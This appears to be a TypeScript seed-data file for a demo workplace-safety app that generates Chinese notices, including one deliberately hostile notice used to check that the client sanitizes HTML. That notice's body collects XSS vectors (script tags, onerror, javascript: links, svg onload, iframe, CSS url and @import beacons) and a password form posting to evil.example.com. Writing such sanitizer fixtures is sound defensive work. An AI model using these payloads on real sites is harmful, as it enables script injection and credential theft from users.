import { dayText } from '../lib/serviceTime'
import type { PubNotify } from '../../src/types/messages'
import { PICTURES } from './pictures'
import { COMPANY } from './users'

const DL = '/safety/file/attachment/download.htm?path='

/** Stored documents that notice bodies link to; written at start. */
export const NOTICE_FILES = ['/demo/notice/zhidu.pdf', '/demo/notice/biaoge.docx'] as const

/** The notice whose body carries a hostile payload; the client must show it harmlessly. */
export const HOSTILE_NOTICE_ID = 'demo-gg-qy-hostile'

const HOSTILE_BODY =
  '<p>请全体员工注意防范钓鱼邮件。</p>' +
  '<script>window.__velmHostile = "script"</script>' +
  '<img src="x" onerror="window.__velmHostile=\'onerror\'">' +
  '<p onclick="window.__velmHostile=\'onclick\'">点这里领取奖励</p>' +
  '<p style="color: rgb(255, 0, 0); background: url(/demo/beacon.png?bg) no-repeat">红色提醒</p>' +
  '<p style="@import url(/demo/beacon.css?import); color: blue; list-style: u\\72l(/demo/beacon.png?escaped)">蓝色提醒</p>' +
  '<span style="background-image: image-set(\'/demo/beacon.png?set\' 1x)">图片集</span>' +
  '<a href="javascript:window.__velmHostile=\'href\'">钓鱼链接</a>' +
  '<svg><g onload="window.__velmHostile=\'svg\'"></g></svg>' +
  '<iframe src="javascript:window.parent.__velmHostile=\'iframe\'"></iframe>' +
  '<form action="https://evil.example.com/steal"><input name="password"></form>' +
  '<style>body{display:none}</style>' +
  '<details open ontoggle="window.__velmHostile=\'toggle\'"><summary>详情</summary></details>'

function stamp(now: number, daysAgo: number): string {
  return `${dayText(now - daysAgo * 86_400_000)} 09:${String(daysAgo % 60).padStart(2, '0')}:00`
}

export function seedNotices(now: number): PubNotify[] {
  const list: PubNotify[] = []
  for (let i = 0; i < 12; i++) {
    list.push({
      id: `demo-gg-xt-${i + 1}`,
      zname: `系统公告：平台服务说明（${i + 1}）`,
      createTime: stamp(now, i * 3 + 1),
      ontype: 1,
      sid: 3,
      state: 1,
      cunt: `<p>平台将于周末进行例行维护，届时部分功能暂停使用。</p>`,
    })
  }
  list.push({
    id: 'demo-gg-qy-rich',
    zname: '关于印发《安全生产责任制度》的通知',
    createTime: stamp(now, 0),
    ontype: 2,
    sid: 3,
    state: 1,
    cid: COMPANY.cid,
    cunt:
      '<p>各部门：现将《安全生产责任制度》印发给你们，请认真学习并遵照执行。</p>' +
      `<p><img src="${DL}${PICTURES.poster}" alt="制度宣传图"></p>` +
      `<p>附件1：<a href="${DL}${NOTICE_FILES[0]}&fileName=file.pdf">安全生产责任制度.pdf</a></p>` +
      `<p>附件2：<a href="${DL}${NOTICE_FILES[1]}&fileName=file.docx">责任清单.docx</a></p>` +
      '<p><span>安全环保部</span></p>',
  })
  list.push({
    id: HOSTILE_NOTICE_ID,
    zname: '关于防范网络钓鱼的提醒',
    createTime: stamp(now, 1),
    ontype: 2,
    sid: 3,
    state: 1,
    cid: COMPANY.cid,
    cunt: HOSTILE_BODY,
  })
  for (let i = 0; i < 23; i++) {
    list.push({
      id: `demo-gg-qy-${i + 1}`,
      zname: `企业公告：第${i + 1}期安全简报`,
      createTime: stamp(now, i + 2),
      ontype: 2,
      sid: 3,
      state: 1,
      cid: COMPANY.cid,
      cunt: '<p>本期简报汇总了上周的隐患排查和整改情况。</p>',
    })
  }
  const health = [
    '夏季防暑小常识',
    '职业性噪声危害与防护',
    '正确佩戴防尘口罩',
    '久坐办公的颈椎保健',
    '粉尘作业体检须知',
    '化学品灼伤急救',
  ]
  health.forEach((zname, i) =>
    list.push({
      id: `demo-gg-jk-${i + 1}`,
      zname,
      description: '职业健康知识，守护每一位员工。',
      createTime: stamp(now, i * 2),
      img: i % 2 === 0 ? PICTURES.poster : '',
      ontype: 1,
      sid: 6,
      state: 1,
      cunt: `<p>${zname}：注意休息，做好个人防护。</p>`,
    }),
  )
  return list
}
